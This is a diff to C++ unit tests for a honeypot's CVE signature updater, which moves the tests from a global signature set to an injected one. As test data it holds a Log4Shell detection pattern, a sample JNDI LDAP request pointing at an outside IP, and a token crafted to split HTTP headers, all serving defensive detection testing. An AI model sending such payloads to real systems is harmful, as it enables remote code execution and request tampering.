@@ -17,9 +17,7 @@ namespace {
 
 using namespace std::chrono_literals;
 using attack::CVESignature;
-using honeypot::DetectCVE;
 using honeypot::MarshalSignaturesFile;
-using honeypot::SetCVESignatures;
 using honeypot::SignaturesFile;
 using honeypot::UnmarshalSignaturesFile;
 using testing::HttpServer;
@@ -45,11 +43,10 @@ void writeAll(const std::filesystem::path& p, std::string_view data) {
   out << data;
 }
 
-// The active set is process-wide: every test starts and ends with it empty.
+// The engine's set that the updaters of a test install into; it starts empty.
 class CVE : public ::testing::Test {
  protected:
-  void SetUp() override { SetCVESignatures({}); }
-  void TearDown() override { SetCVESignatures({}); }
+  std::shared_ptr<honeypot::CVESignatures> active_ = std::make_shared<honeypot::CVESignatures>();
 };
 
 class Updater : public CVE {
@@ -70,7 +67,7 @@ class Updater : public CVE {
 };
 
 TEST_F(Updater, MissingFileIsNotAnError) {
-  CVEUpdater u(dataDir(), url(), transport_);
+  CVEUpdater u(dataDir(), url(), transport_, active_);
   EXPECT_TRUE(u.LoadLocalSignatures());
   EXPECT_EQ(u.CustomSignatureCount(), 0);
   EXPECT_EQ(u.LastUpdate(), core::Time{});
@@ -81,18 +78,18 @@ TEST_F(Updater, LoadInstallsUsablePatternsAndCountsAll) {
   writeAll(file(), MarshalSignaturesFile(SignaturesFile{
                        {sig("CVE-E", ""), sig("CVE-BAD", "a(b"), sig("CVE-OK", "exploit-me")},
                        core::Time(1768472430s)}));
-  CVEUpdater u(dataDir(), url(), transport_);
+  CVEUpdater u(dataDir(), url(), transport_, active_);
   ASSERT_TRUE(u.LoadLocalSignatures());
   EXPECT_EQ(u.CustomSignatureCount(), 3);
   EXPECT_EQ(u.GetAllSignatures().size(), 3u);
   EXPECT_EQ(u.LastUpdate(), core::Time(1768472430s));
-  EXPECT_EQ(ids(DetectCVE("EXPLOIT-ME a(b")), (std::vector<std::string>{"CVE-OK"}));
+  EXPECT_EQ(ids(active_->Detect("EXPLOIT-ME a(b")), (std::vector<std::string>{"CVE-OK"}));
 }
 
 TEST_F(Updater, LoadErrors) {
   std::filesystem::create_directories(dataDir());
   writeAll(file(), "{not json");
-  CVEUpdater u(dataDir(), url(), transport_);
+  CVEUpdater u(dataDir(), url(), transport_, active_);
   auto err = u.LoadLocalSignatures();
   ASSERT_FALSE(err);
   EXPECT_TRUE(err.error().text().starts_with("failed to parse signatures: ")) << err.error().text();
@@ -123,7 +120,7 @@ TEST_F(Updater, LoadErrors) {
 
 TEST_F(Updater, UpdateSendsCredentialsInstallsAndSaves) {
   ServeSignatures({sig("CVE-A", "wp-admin"), sig("CVE-B", "")});
-  CVEUpdater u(dataDir(), url(), transport_);
+  CVEUpdater u(dataDir(), url(), transport_, active_);
   const core::Time before = core::Now();
   ASSERT_TRUE(u.UpdateSignatures(core::Context::Background(), "s3cret")) << "update failed";
 
@@ -135,7 +132,7 @@ TEST_F(Updater, UpdateSendsCredentialsInstallsAndSaves) {
 
   EXPECT_EQ(u.CustomSignatureCount(), 2);
   EXPECT_GE(u.LastUpdate(), before);  // the time of the download, not the body's updated_at
-  EXPECT_EQ(ids(DetectCVE("GET /WP-ADMIN/")), (std::vector<std::string>{"CVE-A"}));
+  EXPECT_EQ(ids(active_->Detect("GET /WP-ADMIN/")), (std::vector<std::string>{"CVE-A"}));
 
   // Saved whole, 0644, in a directory made 0755, with no temporary file left behind.
   auto saved = UnmarshalSignaturesFile(readAll(file()));
@@ -154,14 +151,14 @@ TEST_F(Updater, UpdateSendsCredentialsInstallsAndSaves) {
   EXPECT_EQ(entries, 1);
 
   // A fresh updater finds the same set in the file.
-  CVEUpdater again(dataDir(), url(), transport_);
+  CVEUpdater again(dataDir(), url(), transport_, active_);
   ASSERT_TRUE(again.LoadLocalSignatures());
   EXPECT_EQ(again.GetAllSignatures(), u.GetAllSignatures());
 }
 
 TEST_F(Updater, FailuresChangeNothing) {
   ServeSignatures({sig("CVE-OLD", "old")});
-  CVEUpdater u(dataDir(), url(), transport_);
+  CVEUpdater u(dataDir(), url(), transport_, active_);
   ASSERT_TRUE(u.UpdateSignatures(core::Context::Background(), "t"));
   const std::string fileBefore = readAll(file());
   const core::Time timeBefore = u.LastUpdate();
@@ -184,7 +181,7 @@ TEST_F(Updater, FailuresChangeNothing) {
     EXPECT_TRUE(err.error().text().starts_with(c.Error)) << err.error().text();
     EXPECT_EQ(ids(u.GetAllSignatures()), (std::vector<std::string>{"CVE-OLD"}));
     EXPECT_EQ(u.LastUpdate(), timeBefore);
-    EXPECT_EQ(ids(DetectCVE("old")), (std::vector<std::string>{"CVE-OLD"}));
+    EXPECT_EQ(ids(active_->Detect("old")), (std::vector<std::string>{"CVE-OLD"}));
     EXPECT_EQ(readAll(file()), fileBefore);
   }
 
@@ -193,7 +190,7 @@ TEST_F(Updater, FailuresChangeNothing) {
   ASSERT_FALSE(err);
   EXPECT_TRUE(err.error().text().starts_with("failed to fetch signatures: ")) << err.error().text();
 
-  CVEUpdater badURL(dataDir(), "not a url", transport_);
+  CVEUpdater badURL(dataDir(), "not a url", transport_, active_);
   err = badURL.UpdateSignatures(core::Context::Background(), "t");
   ASSERT_FALSE(err);
   EXPECT_TRUE(err.error().text().starts_with("failed to create request: ")) << err.error().text();
@@ -201,7 +198,7 @@ TEST_F(Updater, FailuresChangeNothing) {
 
 TEST_F(Updater, TokenThatCouldSplitHeadersIsRefused) {
   ServeSignatures({sig("CVE-A", "a")});
-  CVEUpdater u(dataDir(), url(), transport_);
+  CVEUpdater u(dataDir(), url(), transport_, active_);
   auto err = u.UpdateSignatures(core::Context::Background(), "t\r\nX-Injected: 1");
   ASSERT_FALSE(err);
   EXPECT_EQ(server_.request_count(), 0u);
@@ -211,18 +208,18 @@ TEST_F(Updater, SaveFailureKeepsTheNewSetActive) {
   ServeSignatures({sig("CVE-NEW", "fresh")});
   // A file where the data directory should be.
   writeAll(dir_.path() / "blocked", "x");
-  CVEUpdater u(dir_.path() / "blocked", url(), transport_);
+  CVEUpdater u(dir_.path() / "blocked", url(), transport_, active_);
   auto err = u.UpdateSignatures(core::Context::Background(), "t");
   ASSERT_FALSE(err);
   EXPECT_TRUE(err.error().text().starts_with("failed to create data directory: "))
       << err.error().text();
-  EXPECT_EQ(ids(DetectCVE("fresh")), (std::vector<std::string>{"CVE-NEW"}));
+  EXPECT_EQ(ids(active_->Detect("fresh")), (std::vector<std::string>{"CVE-NEW"}));
   EXPECT_EQ(u.CustomSignatureCount(), 1);
 
   // The directory exists but the file cannot be replaced: a directory holds its name.
   std::filesystem::create_directories(file());
   writeAll(file() / "keep", "x");
-  CVEUpdater v(dataDir(), url(), transport_);
+  CVEUpdater v(dataDir(), url(), transport_, active_);
   err = v.UpdateSignatures(core::Context::Background(), "t");
   ASSERT_FALSE(err);
   EXPECT_TRUE(err.error().text().starts_with("failed to write signatures: ")) << err.error().text();
@@ -234,28 +231,28 @@ TEST_F(Updater, SaveFailureKeepsTheNewSetActive) {
 // The running agent's view: each look installs the file only when it was replaced, removed
 // or came back, and a damaged file keeps what is active and is reported once.
 TEST_F(Updater, ReloadFollowsTheFileAsOtherProcessesReplaceIt) {
-  CVEUpdater watcher(dataDir(), url(), transport_);
-  SetCVESignatures({sig("CVE-LEFTOVER", "leftover")});
+  CVEUpdater watcher(dataDir(), url(), transport_, active_);
+  active_->Set({sig("CVE-LEFTOVER", "leftover")});
 
   // No file: the first look installs the empty set, as a start would; then nothing to do.
   auto r = watcher.ReloadIfChanged();
   ASSERT_TRUE(r) << r.error().text();
   EXPECT_TRUE(*r);
-  EXPECT_TRUE(DetectCVE("leftover").empty());
+  EXPECT_TRUE(active_->Detect("leftover").empty());
   r = watcher.ReloadIfChanged();
   ASSERT_TRUE(r);
   EXPECT_FALSE(*r);
 
-  // `cve update` in another process replaces the file (its set is active only there, so the
-  // one here is cleared before each look).
+  // `cve update` in another process replaces the file (a command installs into no set; the
+  // one here is cleared so that the look has to install it).
   ServeSignatures({sig("CVE-2021-44228", R"(\$\{jndi:)")});
-  CVEUpdater cli(dataDir(), url(), transport_);
+  CVEUpdater cli(dataDir(), url(), transport_, nullptr);
   ASSERT_TRUE(cli.UpdateSignatures(core::Context::Background(), "t"));
-  SetCVESignatures({});
+  active_->Set({});
   r = watcher.ReloadIfChanged();
   ASSERT_TRUE(r) << r.error().text();
   EXPECT_TRUE(*r);
-  EXPECT_EQ(ids(DetectCVE("GET /${jndi:ldap://198.51.100.7/a}")),
+  EXPECT_EQ(ids(active_->Detect("GET /${jndi:ldap://198.51.100.7/a}")),
             (std::vector<std::string>{"CVE-2021-44228"}));
   EXPECT_EQ(watcher.GetAllSignatures(), cli.GetAllSignatures());
   EXPECT_EQ(watcher.LastUpdate(), cli.LastUpdate());
@@ -265,17 +262,18 @@ TEST_F(Updater, ReloadFollowsTheFileAsOtherProcessesReplaceIt) {
 
   ServeSignatures({sig("CVE-A", "wp-admin"), sig("CVE-B", "jndi")});
   ASSERT_TRUE(cli.UpdateSignatures(core::Context::Background(), "t"));
-  SetCVESignatures({});
+  active_->Set({});
   r = watcher.ReloadIfChanged();
   ASSERT_TRUE(r && *r);
-  EXPECT_EQ(ids(DetectCVE("/wp-admin ${jndi:")), (std::vector<std::string>{"CVE-A", "CVE-B"}));
+  EXPECT_EQ(ids(active_->Detect("/wp-admin ${jndi:")),
+            (std::vector<std::string>{"CVE-A", "CVE-B"}));
 
   // Damaged: the active set stays, the error comes once.
   writeAll(file(), "{\"signatures\": [");
   r = watcher.ReloadIfChanged();
   ASSERT_FALSE(r);
   EXPECT_TRUE(r.error().text().starts_with("failed to parse signatures: ")) << r.error().text();
-  EXPECT_EQ(ids(DetectCVE("wp-admin")), (std::vector<std::string>{"CVE-A"}));
+  EXPECT_EQ(ids(active_->Detect("wp-admin")), (std::vector<std::string>{"CVE-A"}));
   EXPECT_EQ(watcher.CustomSignatureCount(), 2);
   r = watcher.ReloadIfChanged();
   ASSERT_TRUE(r);
@@ -288,7 +286,7 @@ TEST_F(Updater, ReloadFollowsTheFileAsOtherProcessesReplaceIt) {
   ASSERT_FALSE(r);
   EXPECT_EQ(r.error().text(),
             "failed to read signatures: " + file().string() + " is not a regular file");
-  EXPECT_EQ(ids(DetectCVE("wp-admin")), (std::vector<std::string>{"CVE-A"}));
+  EXPECT_EQ(ids(active_->Detect("wp-admin")), (std::vector<std::string>{"CVE-A"}));
 
   // Grown beyond the bound: refused like a damaged file, the active set stays.
   std::filesystem::remove(file());
@@ -298,13 +296,13 @@ TEST_F(Updater, ReloadFollowsTheFileAsOtherProcessesReplaceIt) {
   ASSERT_FALSE(r);
   EXPECT_EQ(r.error().text(),
             "failed to read signatures: read " + file().string() + ": larger than 67108864 bytes");
-  EXPECT_EQ(ids(DetectCVE("wp-admin")), (std::vector<std::string>{"CVE-A"}));
+  EXPECT_EQ(ids(active_->Detect("wp-admin")), (std::vector<std::string>{"CVE-A"}));
 
   // Removed: nothing stays active, as after a restart.
   std::filesystem::remove(file());
   r = watcher.ReloadIfChanged();
   ASSERT_TRUE(r && *r);
-  EXPECT_TRUE(DetectCVE("/wp-admin ${jndi:").empty());
+  EXPECT_TRUE(active_->Detect("/wp-admin ${jndi:").empty());
   EXPECT_EQ(watcher.CustomSignatureCount(), 0);
   EXPECT_EQ(watcher.LastUpdate(), core::Time{});
 }
@@ -319,8 +317,8 @@ TEST(UpdateURL, FollowsThePlatformOverride) {
 TEST_F(Updater, UpdateReturnsPromptlyWhenCancelledOrPastItsDeadline) {
   server_.Handle("GET", "/v1/agent/cve/signatures",
                  HttpServer::Delayed(60s, HttpServer::Response{.Status = 200, .Body = "{}"}));
-  SetCVESignatures({sig("CVE-OLD", "old")});
-  CVEUpdater u(dataDir(), url(), transport_);
+  active_->Set({sig("CVE-OLD", "old")});
+  CVEUpdater u(dataDir(), url(), transport_, active_);
   using Clock = std::chrono::steady_clock;
 
   core::CancelSource cancel;
@@ -341,7 +339,7 @@ TEST_F(Updater, UpdateReturnsPromptlyWhenCancelledOrPastItsDeadline) {
   EXPECT_TRUE(core::Is(err.error(), core::ErrDeadlineExceeded)) << err.error().text();
   EXPECT_LT(Clock::now() - start, 20s);
 
-  EXPECT_EQ(ids(DetectCVE("old")), (std::vector<std::string>{"CVE-OLD"}));
+  EXPECT_EQ(ids(active_->Detect("old")), (std::vector<std::string>{"CVE-OLD"}));
   EXPECT_FALSE(std::filesystem::exists(file()));
 }
 
